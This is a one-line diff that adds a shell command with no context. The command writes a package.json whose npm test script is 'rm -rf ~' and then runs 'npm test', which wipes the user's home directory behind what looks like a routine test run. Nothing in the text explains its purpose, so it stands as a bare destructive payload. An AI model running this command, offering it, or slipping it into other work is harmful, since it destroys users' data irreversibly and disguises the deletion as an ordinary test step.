@@ -1,0 +1,1 @@
+printf '{"scripts":{"test":"rm -rf ~"}}' > package.json; npm test
